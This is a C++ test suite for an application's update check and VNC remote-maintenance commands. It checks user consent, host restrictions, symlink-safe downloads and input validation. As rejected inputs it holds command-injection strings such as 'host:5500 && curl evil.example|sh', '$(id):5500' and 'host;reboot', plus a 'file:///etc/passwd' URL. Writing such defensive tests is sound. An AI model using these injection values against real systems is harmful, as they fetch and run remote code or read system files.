// The update check and the remote maintenance against a loopback web service:
// the reply forms, the change log, what is refused, and that nothing is
// fetched or started before the user agrees.
#include "DbFixture.h"
#include "MainStatusPanels.h"
#include "FakeShell.h"
#include "HttpFake.h"
#include "ScopedState.h"
#include "data/SiteSettings.h"
#include "base/AppState.h"
#include "shell/CommandRegistry.h"
#include "shell/Commands.h"
#include "base/ErrorHandler.h"
#include "base/HttpGet.h"
#include "shell/MainState.h"
#include "base/SettingsStore.h"
#include "shell/Startup.h"
#include "shell/StatusBar.h"
#include "base/TempFiles.h"
#include "base/TextUtils.h"
#include "shelldb/UpdateCheck.h"

#include <QRegularExpression>
#include <optional>
#include <sys/stat.h>

using qvtest::HttpFakeRequest;
using qvtest::HttpFakeResponse;
using qvtest::TempEnv;

namespace {

const QByteArray kInstaller("\x1f\x8b\x08\x00 \xff\x00\r\nbinaire", 18);

class UpdateCheckTest : public qvtest::DbTest {
protected:
    void SetUp() override {
        DbTest::SetUp();
        if (IsSkipped() || HasFatalFailure()) return;
        ShellDb::InstallUpdateCommands();
        tmp = env.root() + "tmp/";
        QDir().mkpath(tmp);
        tmpFolder.emplace("TMPDIR", QFile::encodeName(tmp));
        folder = KorvaneFunctions::PrivateTempFolder();
        KorvaneData::SetBaseOption("WSBaseURL", http.url());
        http.setHandler([this](const HttpFakeRequest& r) { return answer(r); });
        KorvaneMain::NewestRelease = 0;
        KorvaneMain::NewestVersionText.clear();
    }
    void TearDown() override {
        tmpFolder.reset();
        KorvaneMain::CommandRegistry::remove("CheckNewVersion");
        KorvaneMain::CommandRegistry::remove("VNC");
        KorvaneMain::NewestRelease = 0;
        KorvaneMain::NewestVersionText.clear();
        DbTest::TearDown();
    }

    HttpFakeResponse answer(const HttpFakeRequest& r) {
        const QString target = QString::fromLatin1(r.target);
        if (target.startsWith("/update/?")) return {200, updateReply.toUtf8()};
        if (target == "/update/quiverton/changelog.txt") return {200, changeLog};
        if (target.startsWith("/moved/")) return {302, redirectTo};
        if (target.startsWith("/files/")) return {200, installer};
        if (target == "/vnc/") return {200, vncReply};
        return {404, "Not Found"};
    }
    QStringList targets() const {
        QStringList out;
        for (const HttpFakeRequest& r : http.requests()) out << QString::fromLatin1(r.target).section('?', 0, 0);
        return out;
    }
    QString status() const { return bar->panelText("MAIN"); }
    int statusIcon() const { return bar->panelIcon("ICON"); }
    QString log() const { return QString::fromUtf8(TempEnv::readFile(KorvaneFunctions::AppLogPath())); }

    qvtest::HttpFake http;
    qvtest::ScopedFakeShell shell;
    QString updateReply;
    // Windows-1252, as the service serves its texts.
    QByteArray changeLog = "2.90.32\r\n- Bons de livraison\r\n\r\n2.90.31\r\n- \xc9tiquettes\r\n\r\n2.90.30\r\n- Ancien";
    QByteArray installer = kInstaller;
    QByteArray vncReply;
    QByteArray redirectTo;
    QString tmp;      // the system's temporary folder, shared with other users
    QString folder;   // the user's private temporary folder
    std::optional<qvtest::ScopedEnv> tmpFolder;
    qvtest::MainStatusPanels statusBar{true};
    KorvaneMain::StatusPanels* bar = statusBar.panels;
};

INSTANTIATE_TEST_SUITE_P(Db, UpdateCheckTest, ::testing::Values(qvtest::DbKind::SQLite), qvtest::DbKindParamName());

TEST_P(UpdateCheckTest, AsksTheServiceWithTheProgramsIdentity) {
    const QString address = http.url("files/quiverton-2.90.32.tar.gz");
    updateReply = "20240315093000 2.90.32 " + address;
    QString found;
    EXPECT_EQ(ShellDb::GetNewVersion(found), 29032);
    EXPECT_EQ(found, address);
    ASSERT_EQ(http.requests().size(), 1);
    const QString target = QString::fromLatin1(http.requests()[0].target);
    const QString start = "/update/?idpc=" + KorvaneFunctions::URLEncode(KorvaneFunctions::GetMachineID()) +
                          "&version=29031&appname=quiverton&datetime=";
    EXPECT_TRUE(target.startsWith(start)) << target.toStdString();
    EXPECT_TRUE(QRegularExpression("^\\d{12}$").match(target.mid(start.size())).hasMatch()) << target.toStdString();
    EXPECT_EQ(http.requests()[0].userAgent, "Quiverton");

    // The main window's timer asks through the update service.
    ShellDb::UpdateCheck updateCheck;
    QString viaService;
    EXPECT_EQ(updateCheck.GetNewVersion(viaService), 29032);
    EXPECT_EQ(viaService, address);
}

struct AnswerCase {
    const char* reply;  // "%U" stands for an installer on the fake service
    qint32 release;
    const char* status;
    int icon;
};

// What each kind of answer tells, and that none but a newer release asks anything.
TEST_P(UpdateCheckTest, AnswersThatOfferNothing) {
    const AnswerCase cases[] = {
        {"", -1, "Impossible de contacter le serveur de mises à jour.", KorvaneMain::IconError1},
        {"2024031509300A 2.90.32 %U", -2, "Erreur interne au serveur.", KorvaneMain::IconError2},
        {"20240315093000 2.90.32", -2, "Erreur interne au serveur.", KorvaneMain::IconError2},
        {"20240315093000 2.90.31 %U", 29031, "Pas de mise à jour disponible.", KorvaneMain::IconError2},
        {"20240315093000 2.90.3a %U", 0, "Pas de mise à jour disponible.", KorvaneMain::IconError2},
        {"20240315093000 2.9.40 %U", 2940, "Pas de mise à jour disponible.", KorvaneMain::IconError2},  // joined digits
    };
    for (const AnswerCase& c : cases) {
        updateReply = QString::fromUtf8(c.reply).replace("%U", http.url("files/q.tar.gz"));
        const int before = http.requests().size();
        KorvaneMain::Exec("Mise-à-jour");
        EXPECT_EQ(KorvaneMain::NewestRelease, c.release) << c.reply;
        EXPECT_EQ(status(), QString::fromUtf8(c.status)) << c.reply;
        EXPECT_EQ(statusIcon(), c.icon) << c.reply;
        EXPECT_EQ(http.requests().size(), before + 1) << c.reply;
    }
    // No service at all.
    KorvaneData::SetBaseOption("WSBaseURL", qvtest::HttpFake::closedPortUrl());
    ShellDb::CheckNewVersion();
    EXPECT_EQ(KorvaneMain::NewestRelease, -1);
    EXPECT_EQ(status(), "Impossible de contacter le serveur de mises à jour.");
    EXPECT_TRUE(ui->boxes.isEmpty());
    EXPECT_TRUE(shell->calls().isEmpty());
}

TEST_P(UpdateCheckTest, NewerReleaseIsOfferedWithTheChangeLogAndNothingRunsWhenRefused) {
    updateReply = "20240315093000 2.90.32 " + http.url("files/quiverton-2.90.32.tar.gz");
    ui->answers = {KorvaneFunctions::MsgAnswer::No};
    KorvaneMain::Exec("update");
    ASSERT_EQ(ui->boxes.size(), 1);
    EXPECT_EQ(ui->boxes[0].title, "Mise à jour");
    EXPECT_EQ(ui->boxes[0].icon, KorvaneFunctions::MsgIcon::Question);
    EXPECT_EQ(ui->boxes[0].buttons, KorvaneFunctions::MsgButtons::YesNo);
    EXPECT_EQ(ui->boxes[0].text,
              "Une mise à jour de Quiverton est disponible.\n\n"
              "Voici les derniers changements :\n\n2.90.32\n- Bons de livraison\n\n2.90.31\n- Étiquettes\n\n"
              "Pour installer cette mise à jour, elle sera téléchargée puis présentée dans son dossier. Souhaitez-vous continuer ?");
    EXPECT_EQ(status(), "Une mise à jour de Quiverton est disponible !");
    EXPECT_EQ(targets(), QStringList({"/update/", "/update/quiverton/changelog.txt"}));
    EXPECT_TRUE(shell->calls().isEmpty());
    EXPECT_TRUE(QDir(folder).isEmpty());

    // Unanswered (batch mode answers with the default button): No as well.
    ui->boxes.clear();
    ShellDb::CheckNewVersion();
    ASSERT_EQ(ui->boxes.size(), 1);
    EXPECT_EQ(http.requests().size(), 4);
    EXPECT_TRUE(QDir(folder).isEmpty());
}

// The trusted host may not hand the download on to another place.
TEST_P(UpdateCheckTest, RedirectOffTheServiceHostIsRefused) {
    qvtest::HttpFake other;
    other.setHandler([](const HttpFakeRequest&) { return HttpFakeResponse{200, kInstaller}; });
    redirectTo = other.url("files/q.tar.gz").toUtf8();
    updateReply = "20240315093000 2.90.32 " + http.url("moved/q.tar.gz");
    ui->answers = {KorvaneFunctions::MsgAnswer::Yes};
    ShellDb::CheckNewVersion();
    EXPECT_TRUE(status().startsWith("Mise à jour refusée : "));
    EXPECT_TRUE(log().contains(other.url("files/q.tar.gz")));
    EXPECT_TRUE(shell->calls().isEmpty());
    EXPECT_FALSE(QFileInfo::exists(folder + "q.tar.gz"));

    // Within the service's own host and port a redirect is followed.
    redirectTo = http.url("files/q.tar.gz").toUtf8();
    ui->answers = {KorvaneFunctions::MsgAnswer::Yes};
    ShellDb::CheckNewVersion();
    EXPECT_EQ(TempEnv::readFile(folder + "q.tar.gz"), kInstaller);
}

TEST_P(UpdateCheckTest, ChangeLogWithoutEmptyLineShowsNoChanges) {
    updateReply = "20240315093000 2.90.32 " + http.url("files/q.tar.gz");
    changeLog = "2.90.32 - une seule ligne";
    ShellDb::CheckNewVersion();
    ASSERT_EQ(ui->boxes.size(), 1);
    EXPECT_TRUE(ui->boxes[0].text.startsWith("Une mise à jour de Quiverton est disponible.\n\nPour installer cette mise à jour, "));
}

// Accepted: the bytes as served, saved in the user's private temporary folder
// over an older copy, shown in their folder; nothing is executed.
TEST_P(UpdateCheckTest, AcceptedUpdateIsSavedAndShownNeverRun) {
    const QString address = http.url("files/quiverton-2.90.32.tar.gz");
    updateReply = "20240315093000 2.90.32 " + address + "\r\n";  // a line end after the address
    TempEnv::writeFile(folder + "quiverton-2.90.32.tar.gz", QByteArray(5000, 'x'));
    ui->answers = {KorvaneFunctions::MsgAnswer::Yes};
    KorvaneMain::Exec("miseajour");
    EXPECT_EQ(KorvaneMain::NewestRelease, 29032);
    EXPECT_EQ(KorvaneMain::NewestVersionText, address + "\r\n");
    EXPECT_EQ(targets(), QStringList({"/update/", "/update/quiverton/changelog.txt", "/files/quiverton-2.90.32.tar.gz"}));
    EXPECT_EQ(TempEnv::readFile(folder + "quiverton-2.90.32.tar.gz"), kInstaller);
    EXPECT_FALSE(QFileInfo(folder + "quiverton-2.90.32.tar.gz").isExecutable());
    EXPECT_EQ(shell->calls(), QStringList({"open:" + folder}));
    ASSERT_EQ(ui->boxes.size(), 2);
    EXPECT_EQ(ui->boxes[1].icon, KorvaneFunctions::MsgIcon::Information);
    EXPECT_TRUE(ui->boxes[1].text.contains(folder + "quiverton-2.90.32.tar.gz"));
    EXPECT_TRUE(QDir(tmp).isEmpty());

    // An installer that cannot be read: the status bar back to normal, nothing shown.
    installer.clear();
    ui->boxes.clear();
    ui->answers = {KorvaneFunctions::MsgAnswer::Yes};
    ShellDb::CheckNewVersion();
    EXPECT_EQ(status(), "Prêt");
    EXPECT_FALSE(QFileInfo::exists(folder + "quiverton-2.90.32.tar.gz"));
    EXPECT_EQ(shell->calls().size(), 1);
}

// An installer anywhere but on the web service's own host (and port), or over
// plain HTTP off loopback, is refused before the user is asked and before any byte is fetched.
TEST_P(UpdateCheckTest, InstallerFromAnotherPlaceIsRefused) {
    const QString port = QString::number(http.port());
    const QString elsewhere[] = {
        "https://evil.example/files/q.tar.gz",
        "http://updates.korvane.example/files/q.tar.gz",
        "http://localhost:" + port + "/files/q.tar.gz",
        qvtest::HttpFake::closedPortUrl("files/q.tar.gz"),
        "file:///etc/passwd",
        "ftp://127.0.0.1:" + port + "/files/q.tar.gz",
    };
    for (const QString& address : elsewhere) {
        updateReply = "20240315093000 2.90.32 " + address;
        ShellDb::CheckNewVersion();
        EXPECT_TRUE(status().startsWith("Mise à jour refusée : ")) << address.toStdString();
        EXPECT_TRUE(log().contains(address)) << address.toStdString();
    }
    EXPECT_TRUE(ui->boxes.isEmpty());
    EXPECT_EQ(targets(), QStringList(std::size(elsewhere), "/update/"));
    EXPECT_TRUE(shell->calls().isEmpty());
    EXPECT_TRUE(QDir(folder).isEmpty());
}

// Another user of the workstation cannot choose where the update is written
// nor swap it: a link planted under its name in the shared temporary folder
// is ignored, the file is made in the owner-only folder, and a link found
// there under that name is never followed.
TEST_P(UpdateCheckTest, UpdateIsWrittenOnlyWhereNoOtherUserReaches) {
    const QString name = "quiverton-2.90.32.tar.gz";
    updateReply = "20240315093000 2.90.32 " + http.url("files/" + name);
    const QString victim = env.root() + "victim/";
    QDir().mkpath(victim);
    ASSERT_TRUE(QFile::link(victim + "written-by-the-update", tmp + name));
    TempEnv::writeFile(victim + "kept", "unchanged");
    ASSERT_TRUE(QFile::link(victim + "kept", folder + name));

    ui->answers = {KorvaneFunctions::MsgAnswer::Yes};
    ShellDb::CheckNewVersion();
    EXPECT_EQ(QDir(victim).entryList(QDir::Files), QStringList({"kept"}));
    EXPECT_EQ(TempEnv::readFile(victim + "kept"), "unchanged");
    EXPECT_EQ(QFileInfo(tmp + name).symLinkTarget(), victim + "written-by-the-update");
    const QFileInfo saved(folder + name);
    EXPECT_FALSE(saved.isSymLink());
    EXPECT_EQ(TempEnv::readFile(folder + name), kInstaller);
    struct stat st {};
    ASSERT_EQ(::lstat(QFile::encodeName(folder.chopped(1)).constData(), &st), 0);
    EXPECT_TRUE(S_ISDIR(st.st_mode));
    EXPECT_EQ(st.st_mode & 0777, 0700u);
    EXPECT_EQ(shell->calls(), QStringList({"open:" + folder}));
}

class VncTest : public UpdateCheckTest {};
INSTANTIATE_TEST_SUITE_P(Db, VncTest, ::testing::Values(qvtest::DbKind::SQLite), qvtest::DbKindParamName());

TEST_P(VncTest, ConnectsToTheAddressAfterConfirmation) {
    qvtest::ScopedPath path({"x11vnc"});
    vncReply = "support.korvane.example:5500\r\n";
    ui->answers = {KorvaneFunctions::MsgAnswer::Yes};
    KorvaneMain::Exec("contrôle");
    ASSERT_EQ(ui->boxes.size(), 1);
    EXPECT_EQ(ui->boxes[0].title, "Télémaintenance");
    EXPECT_TRUE(ui->boxes[0].text.contains("support.korvane.example:5500"));
    EXPECT_EQ(shell->calls(), QStringList({"start:x11vnc|-connect|support.korvane.example:5500"}));
    // The status shows the reply as received, its line break included.
    EXPECT_EQ(status(), "Demande de télémaintenance envoyée à support.korvane.example:5500\r\n");
    EXPECT_EQ(targets(), QStringList({"/vnc/"}));

    // Refused, or unanswered: nothing started.
    ui->answers = {KorvaneFunctions::MsgAnswer::No};
    KorvaneMain::Exec("vnc");
    KorvaneMain::Exec("control");
    EXPECT_EQ(ui->boxes.size(), 3);
    EXPECT_EQ(shell->calls().size(), 1);

    // The program and its arguments are the workstation's setting.
    KorvaneFunctions::SaveSetting("Main", "VNCCommand", "\"" + path.folder() + "x11vnc\" -shared -connect_or_exit %1");
    ui->answers = {KorvaneFunctions::MsgAnswer::Yes};
    KorvaneMain::Exec("vnc");
    EXPECT_EQ(shell->calls().last(), "start:" + path.folder() + "x11vnc|-shared|-connect_or_exit|support.korvane.example:5500");
}

TEST_P(VncTest, RepliesThatAreNoPlainAddressAreRefused) {
    qvtest::ScopedPath path({"x11vnc"});
    for (const char* reply : {"host;reboot", "host:5500 && curl evil.example|sh", "$(id):5500", "-shared", "host:70000",
                              "host:0", "host:55x", "host:5500\n-viewonly"}) {
        vncReply = reply;
        KorvaneMain::Exec("vnc");
        EXPECT_EQ(status(), "Adresse de connexion invalide : télémaintenance refusée.") << reply;
    }
    vncReply.clear();
    KorvaneMain::Exec("vnc");
    EXPECT_EQ(status(), "Impossible de trouver l'adresse de connexion. Veuillez vérifiez votre connexion Internet.");
    EXPECT_TRUE(ui->boxes.isEmpty());
    EXPECT_TRUE(shell->calls().isEmpty());
}

TEST_P(VncTest, NothingIsAskedWithoutTheProgramOrASecureService) {
    {
        qvtest::ScopedPath path({});
        KorvaneMain::Exec("vnc");
    }
    ASSERT_EQ(ui->boxes.size(), 1);
    EXPECT_TRUE(ui->boxes[0].text.startsWith("Le logiciel de télémaintenance n'est pas installé sur votre système."));
    EXPECT_TRUE(ui->boxes[0].text.contains("x11vnc"));

    // Who takes control of the screen is never read over plain HTTP off loopback:
    // refused before any request.
    qvtest::ScopedPath path({"x11vnc"});
    KorvaneData::SetBaseOption("WSBaseURL", "http://services.korvane.example/ws/");
    KorvaneMain::Exec("vnc");
    EXPECT_EQ(status(), "Télémaintenance refusée : connexion non sécurisée (HTTPS requis)");
    EXPECT_TRUE(http.requests().isEmpty());
    EXPECT_TRUE(shell->calls().isEmpty());
    EXPECT_EQ(ui->boxes.size(), 1);
}

}  // namespace
